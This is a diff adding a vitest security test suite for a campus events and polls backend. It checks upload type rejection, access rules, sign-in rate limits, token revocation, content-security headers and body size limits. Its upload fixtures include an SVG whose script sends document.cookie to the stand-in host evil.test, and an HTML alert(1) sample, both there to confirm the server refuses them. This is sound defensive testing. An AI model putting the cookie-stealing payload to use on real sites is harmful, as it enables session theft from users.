@@ -1,0 +1,320 @@
+import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import type { FastifyInstance } from 'fastify';
+import { startTestBackend, type TestBackend } from '../src/testing.ts';
+import { buildServer } from '../src/server.ts';
+import { signInLimits } from '../src/security.ts';
+import { pinMissesPerMinute } from '../src/routes/polls.ts';
+
+let backend: TestBackend;
+beforeAll(async () => {
+  backend = await startTestBackend();
+});
+afterAll(() => backend.close());
+beforeEach(async () => {
+  for (const path of ['/__control/reset', '/__control/auth/reset', '/__control/groups/reset']) await fetch(`${backend.origin}${path}`, { method: 'POST' });
+});
+
+const json = (method: string, path: string, body?: unknown, token?: string) =>
+  fetch(`${backend.origin}${path}`, {
+    method,
+    headers: { 'content-type': 'application/json', ...(token ? { authorization: `Bearer ${token}` } : {}) },
+    body: body === undefined ? undefined : JSON.stringify(body),
+  });
+
+/** A GET with a JSON body, in the form a browser sends it. */
+const getWithBody = (path: string, body: unknown, token: string) =>
+  fetch(`${backend.origin}${path}`, {
+    method: 'POST',
+    headers: { 'content-type': 'application/json', 'x-http-method-override': 'GET', authorization: `Bearer ${token}` },
+    body: JSON.stringify(body),
+  });
+
+interface Session {
+  access: string;
+  refresh: string;
+  campus?: string;
+}
+
+async function session(response: Response): Promise<Session> {
+  expect(response.status).toBe(200);
+  const body = (await response.json()) as { token: { access_token: string; refresh_token: string }; params?: { oidc_token?: { access_token: string } } };
+  return { access: body.token.access_token, refresh: body.token.refresh_token, campus: body.params?.oidc_token?.access_token };
+}
+
+const emailLogin = (email: string, password: string) => json('POST', '/services/auth/login', { auth_type: 'email', creds: { email, password } });
+const signIn = {
+  anonymous: async () => session(await json('POST', '/services/auth/login', { auth_type: 'anonymous' })),
+  /** acct-ada-email, an events administrator. */
+  ada: async () => session(await emailLogin('ada.lovell@corvale.test', 'Verified#2024')),
+  /** acct-dev-phone: no roles, no permissions. */
+  dev: async () => {
+    await json('POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550123' } });
+    return session(await json('POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550123', code: '246810' } }));
+  },
+  /** A campus sign-on (acct-eli-campus holds the inbox sender permission). */
+  campus: async (campusId = 'eli.park', password = 'Campus#2024') => {
+    const { login_url, params } = (await (await json('POST', '/services/auth/login-url', { auth_type: 'corvale_oidc', redirect_uri: `${backend.origin}/oidc-auth` })).json()) as {
+      login_url: string;
+      params: Record<string, unknown>;
+    };
+    const signedOn = await fetch(`${backend.origin}/sso/campus/login`, {
+      method: 'POST',
+      headers: { 'content-type': 'application/x-www-form-urlencoded' },
+      body: new URLSearchParams({ state: new URL(login_url).searchParams.get('state') ?? '', campus_id: campusId, password }).toString(),
+      redirect: 'manual',
+    });
+    return session(await json('POST', '/services/auth/login', { auth_type: 'corvale_oidc', creds: signedOn.headers.get('location'), params }));
+  },
+};
+
+const idCard = (uin: string, campusToken: string) => fetch(`${backend.origin}/campus/idcard`, { method: 'POST', headers: { UIN: uin, access_token: campusToken } });
+
+// Files ------------------------------------------------------------------------------------------------------------
+
+const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAIAAABLbSncAAAAEklEQVR4nGMQsvqPFTGMSgwmCQD6Uqnn2yxhWgAAAABJRU5ErkJggg==', 'base64');
+const jpeg = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01]);
+const gif = Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1');
+const webp = Buffer.concat([Buffer.from('RIFF'), Buffer.from([0x1a, 0, 0, 0]), Buffer.from('WEBPVP8 ')]);
+const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://evil.test/?"+document.cookie)</script></svg>');
+const html = Buffer.from('<!doctype html><script>alert(1)</script>');
+
+function upload(path: string, token: string, bytes: Buffer, type: string, fileName: string): Promise<Response> {
+  const form = new FormData();
+  form.append('path', 'event/tout');
+  form.append('fileName', new Blob([new Uint8Array(bytes)], { type }), fileName);
+  return fetch(`${backend.origin}${path}`, { method: 'POST', headers: { authorization: `Bearer ${token}` }, body: form });
+}
+
+describe('uploaded files', () => {
+  it.each([
+    ['an SVG', svg, 'image/svg+xml', 'a.svg', 415],
+    ['a PNG renamed .svg', png, 'image/svg+xml', 'a.svg', 415],
+    ['SVG bytes declared as PNG', svg, 'image/png', 'a.png', 415],
+    ['HTML declared as GIF', html, 'image/gif', 'a.gif', 415],
+    ['a JPEG declared as PNG', jpeg, 'image/png', 'a.png', 415],
+    ['a PNG', png, 'image/png', 'a.png', 200],
+    ['a JPEG', jpeg, 'image/jpeg', 'a.jpg', 200],
+    ['a GIF', gif, 'image/gif', 'a.gif', 200],
+    ['a WebP', webp, 'image/webp', 'a.webp', 200],
+  ])('%s gets the expected answer as image and as profile photo', async (_name, bytes, type, fileName, status) => {
+    const { access } = await signIn.ada();
+    expect((await upload('/content/image', access, bytes, type, fileName)).status).toBe(status);
+    expect((await upload('/content/profile_photo', access, bytes, type, fileName)).status).toBe(status);
+  });
+
+  it('serves every upload and media file with its fixed type, nosniff and a sandboxing policy', async () => {
+    const { access } = await signIn.ada();
+    const image = (await (await upload('/content/image', access, gif, 'image/gif', 'a.gif')).json()) as { url: string };
+    const photo = (await (await upload('/content/profile_photo', access, png, 'image/png', 'me.png')).json()) as { url: string };
+    const served = [
+      [await fetch(image.url), 'image/gif'],
+      [await fetch(photo.url, { headers: { authorization: `Bearer ${access}` } }), 'image/png'],
+      [await fetch(`${backend.origin}/media/campus.png`), 'image/png'],
+      [await fetch(`${backend.origin}/media/page.html`), 'text/html; charset=utf-8'],
+    ] as const;
+    for (const [response, type] of served) {
+      expect(response.status).toBe(200);
+      expect(response.headers.get('content-type')).toBe(type);
+      expect(response.headers.get('x-content-type-options')).toBe('nosniff');
+      expect(response.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
+    }
+  });
+});
+
+// Access -----------------------------------------------------------------------------------------------------------
+
+const privateEvent = {
+  /** Film Society (private): every account's membership is pending. */
+  notMember: '0b7e5a9c-6d1f-4c3a-9e2b-000000000104',
+  /** Robotics Team (private): every account is a member. */
+  member: '0b7e5a9c-6d1f-4c3a-9e2b-000000000102',
+};
+
+/** A poll by the campus account, in `groupId`, to the members listed. */
+async function poll(creator: Session, groupId: string, toMembers: string[] | null, pin: number): Promise<string> {
+  const r = await json('POST', '/polls/polls', { poll: { question: 'Snacks?', options: ['yes', 'no'], group_id: groupId, pin, status: 'started', to_members: toMembers?.map((user_id) => ({ user_id })) } }, creator.access);
+  expect(r.status).toBe(200);
+  return ((await r.json()) as { id: string }).id;
+}
+
+describe('who may read and write what', () => {
+  it('lets a sender address only themselves unless the account holds the sender permission', async () => {
+    const [anonymous, ada, eli] = [await signIn.anonymous(), await signIn.ada(), await signIn.campus()];
+    const send = (from: Session, to: string) => json('POST', '/notifications/api/message', { subject: 'Hi', body: 'Hello', recipients: [{ user_id: to }] }, from.access);
+    const cases: [Session, string, number][] = [
+      [anonymous, 'acct-ada-email', 403],
+      [ada, 'acct-dev-phone', 403],
+      [ada, 'acct-ada-email', 200],
+      [eli, 'acct-ada-email', 200],
+    ];
+    for (const [from, to, status] of cases) expect([to, (await send(from, to)).status]).toEqual([to, status]);
+    const inbox = (await (await fetch(`${backend.origin}/notifications/api/messages`, { headers: { authorization: `Bearer ${ada.access}` } })).json()) as { subject: string; sender: { user: { user_id: string } } }[];
+    expect(inbox.filter((m) => m.subject === 'Hi').map((m) => m.sender.user.user_id).sort()).toEqual(['acct-ada-email', 'acct-eli-campus']);
+  });
+
+  it('serves a group-private event only to the group\'s admins and addressed members', async () => {
+    const [anonymous, dev] = [await signIn.anonymous(), await signIn.dev()];
+    const cases: [Session, string, number][] = [
+      [dev, privateEvent.notMember, 404],
+      [anonymous, privateEvent.member, 404],
+      [dev, privateEvent.member, 200],
+    ];
+    for (const [who, id, status] of cases) expect([id, (await json('GET', `/events/${id}`, undefined, who.access)).status]).toEqual([id, status]);
+    const byIds = (await (await json('GET', `/events?id=${privateEvent.notMember}&id=${privateEvent.member}`, undefined, dev.access)).json()) as { id: string }[];
+    expect(byIds.map((e) => e.id)).toEqual([privateEvent.member]);
+  });
+
+  it('keeps polls to selected members and polls of private groups from everyone else: not read, not found by pin, no vote', async () => {
+    const [eli, ada, dev] = [await signIn.campus(), await signIn.ada(), await signIn.dev()];
+    const toAda = await poll(eli, 'grp-008', ['acct-ada-email'], 7101);
+    const filmSociety = await poll(eli, 'grp-004', null, 7102);
+    for (const [id, pin] of [[toAda, 7101], [filmSociety, 7102]] as const) {
+      expect((await json('GET', `/polls/poll/${id}`, undefined, dev.access)).status).toBe(404);
+      expect(await (await getWithBody('/polls/polls', { pin }, dev.access)).json()).toEqual([]);
+      expect((await json('PUT', `/polls/polls/${id}/vote`, { answer: [0] }, dev.access)).status).toBe(404);
+      expect((await json('GET', `/polls/polls/${id}/events`, undefined, dev.access)).status).toBe(404);
+    }
+    expect((await json('GET', `/polls/poll/${toAda}`, undefined, ada.access)).status).toBe(200);
+    expect((await json('PUT', `/polls/polls/${toAda}/vote`, { answer: [1] }, ada.access)).status).toBe(200);
+  });
+
+  it('refuses pin look-ups after a run of misses, with Retry-After', async () => {
+    const [dev, ada] = [await signIn.dev(), await signIn.ada()];
+    for (let i = 0; i < pinMissesPerMinute; i++) expect((await getWithBody('/polls/polls', { pin: 8000 + i }, dev.access)).status).toBe(200);
+    const refused = await getWithBody('/polls/polls', { pin: 4242 }, dev.access);
+    expect(refused.status).toBe(429);
+    expect(Number(refused.headers.get('retry-after'))).toBeGreaterThan(0);
+    // Counted per caller.
+    expect(await (await getWithBody('/polls/polls', { pin: 4242 }, ada.access)).json()).toHaveLength(1);
+  });
+
+  it('lets an event move only under a group its editor administers', async () => {
+    const dev = await signIn.dev();
+    const created = (await (await json('POST', '/events', { title: 'Study Jam' }, dev.access)).json()) as { id: string };
+    const move = (groupId: string) => json('PUT', `/events/${created.id}`, { title: 'Study Jam', createdByGroupId: groupId }, dev.access);
+    expect((await move('grp-002')).status).toBe(403); // a member only
+    expect((await move('grp-001')).status).toBe(200); // an admin
+  });
+
+  it('keeps a push token with its account; a previous token removes only the caller\'s own', async () => {
+    const [ada, dev, anonymous] = [await signIn.ada(), await signIn.dev(), await signIn.anonymous()];
+    const register = (who: Session, body: Record<string, unknown>) => json('POST', '/notifications/api/token', body, who.access);
+    const owners = async () =>
+      Object.fromEntries(((await (await fetch(`${backend.origin}/__control/inbox/state`)).json()) as { tokens: { token: string; userId: string }[] }).tokens.map((t) => [t.token, t.userId]));
+    expect((await register(ada, { token: 'push-ada' })).status).toBe(200);
+    expect((await register(dev, { token: 'push-ada' })).status).toBe(409);
+    expect((await register(dev, { token: 'push-dev', previous_token: 'push-ada' })).status).toBe(200);
+    expect(await owners()).toEqual({ 'push-ada': 'acct-ada-email', 'push-dev': 'acct-dev-phone' });
+    // A device that signs in takes its token over from its anonymous identity.
+    expect((await register(anonymous, { token: 'push-device' })).status).toBe(200);
+    expect((await register(ada, { token: 'push-device' })).status).toBe(200);
+    expect((await owners())['push-device']).toBe('acct-ada-email');
+  });
+
+  it('ends every token of a deleted account, and a campus token with the access token it came with', async () => {
+    const first = await signIn.campus('gus.hale', 'Campus#Guest24');
+    const refreshed = await session(await json('POST', '/services/auth/refresh', { refresh_token: first.refresh }));
+    expect((await idCard('650055501', first.campus!)).status).toBe(401);
+    expect((await idCard('650055501', refreshed.campus!)).status).toBe(200);
+
+    expect((await json('DELETE', '/services/account', undefined, refreshed.access)).status).toBe(200);
+    expect((await json('GET', '/services/account', undefined, refreshed.access)).status).toBe(401);
+    expect((await json('POST', '/services/auth/refresh', { refresh_token: refreshed.refresh })).status).toBe(401);
+    expect((await idCard('650055501', refreshed.campus!)).status).toBe(401);
+
+    const again = await signIn.campus('gus.hale', 'Campus#Guest24');
+    await json('POST', '/__control/auth/expire-tokens', {});
+    expect((await idCard('650055501', again.campus!)).status).toBe(401);
+  });
+});
+
+// Sign-in limits ---------------------------------------------------------------------------------------------------
+
+describe('sign-in limits', () => {
+  it('refuses an account after its limit of password tries, with Retry-After, even the right password', async () => {
+    for (let i = 0; i < signInLimits.perAccount; i++) expect((await emailLogin('ada.lovell@corvale.test', `guess-${i}`)).status).toBe(401);
+    const refused = await emailLogin('ADA.lovell@corvale.test', 'Verified#2024');
+    expect(refused.status).toBe(429);
+    expect(Number(refused.headers.get('retry-after'))).toBeGreaterThan(0);
+    // Another account from the same address is still heard.
+    expect((await emailLogin('cyd.marsh@corvale.test', 'Expired#2024')).status).toBe(403);
+  });
+
+  it('refuses an address after its limit of tries over many accounts', async () => {
+    for (let i = 0; i < signInLimits.perAddress; i++) expect((await emailLogin(`nobody-${i}@corvale.test`, 'x')).status).toBe(401);
+    expect((await emailLogin('ada.lovell@corvale.test', 'Verified#2024')).status).toBe(429);
+    // Anonymous sign-ins are not sign-in attempts.
+    expect((await json('POST', '/services/auth/login', { auth_type: 'anonymous' })).status).toBe(200);
+  });
+
+  it('voids a phone code after five wrong tries', async () => {
+    const phone = (code?: string) => json('POST', '/services/auth/login', { auth_type: 'twilio_phone', creds: { phone: '+12175550123', ...(code ? { code } : {}) } });
+    expect((await phone()).status).toBe(200);
+    for (let i = 0; i < 5; i++) expect((await phone(`00000${i}`)).status).toBe(401);
+    expect((await phone('246810')).status).toBe(401);
+    expect((await phone()).status).toBe(200);
+    expect((await phone('246810')).status).toBe(200);
+  });
+});
+
+// Headers and limits -----------------------------------------------------------------------------------------------
+
+describe('headers and body limits', () => {
+  let withApp: FastifyInstance;
+  let origin: string;
+  let appDir: string;
+  beforeAll(async () => {
+    appDir = mkdtempSync(join(tmpdir(), 'corvale-app-'));
+    writeFileSync(join(appDir, 'index.html'), '<!doctype html><title>app</title>');
+    withApp = await buildServer({ testMode: true, appDir });
+    origin = await withApp.listen({ port: 0, host: '127.0.0.1' });
+  });
+  afterAll(async () => {
+    await withApp.close();
+    rmSync(appDir, { recursive: true, force: true });
+  });
+
+  it('serves the app page, and its deep links, under the app policy with nosniff and the referrer policy', async () => {
+    for (const path of ['/', '/browse/athletics']) {
+      const page = await fetch(`${origin}${path}`, { headers: { accept: 'text/html' } });
+      expect(page.status).toBe(200);
+      const policy = Object.fromEntries((page.headers.get('content-security-policy') ?? '').split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...values]) => [name, values]));
+      expect(policy).toMatchObject({
+        'default-src': ["'self'"],
+        'script-src': ["'self'", "'wasm-unsafe-eval'"],
+        'worker-src': ["'self'"],
+        'img-src': expect.arrayContaining(['*']),
+        'frame-src': expect.arrayContaining(['http:', 'https:']),
+        'connect-src': ["'self'"],
+        'manifest-src': ["'self'"],
+        'object-src': ["'none'"],
+        'base-uri': ["'self'"],
+        'frame-ancestors': ["'none'"],
+      });
+      expect(policy['script-src']).not.toContain("'unsafe-inline'");
+      expect(page.headers.get('x-content-type-options')).toBe('nosniff');
+      expect(page.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin');
+    }
+  });
+
+  it.each([
+    ['JSON sent as text', { 'content-type': 'text/plain' }, '{"auth_type":"anonymous"}', 415],
+    ['JSON without a type', {}, '{"auth_type":"anonymous"}', 415],
+    ['a text field over 64 KB', { 'content-type': 'application/json' }, JSON.stringify({ auth_type: 'anonymous', note: 'x'.repeat(64 * 1024 + 1) }), 413],
+    ['a body over 1 MB', { 'content-type': 'application/json' }, JSON.stringify({ auth_type: 'anonymous', notes: Array.from({ length: 20 }, () => 'x'.repeat(60 * 1024)) }), 413],
+    ['JSON with its type', { 'content-type': 'application/json; charset=utf-8' }, '{"auth_type":"anonymous"}', 200],
+  ])('answers %s as expected', async (_name, headers: Record<string, string>, body, status) => {
+    const r = await fetch(`${backend.origin}/services/auth/login`, { method: 'POST', headers, body: new Blob([body]) });
+    expect(r.status).toBe(status);
+  });
+
+  it('holds a GET body to the same rules', async () => {
+    const { access } = await signIn.ada();
+    const asText = await fetch(`${backend.origin}/polls/polls`, { method: 'POST', headers: { 'x-http-method-override': 'GET', 'content-type': 'text/plain', authorization: `Bearer ${access}` }, body: '{"pin":4242}' });
+    expect(asText.status).toBe(415);
+    expect((await getWithBody('/polls/polls', { pin: 4242 }, access)).status).toBe(200);
+  });
+});
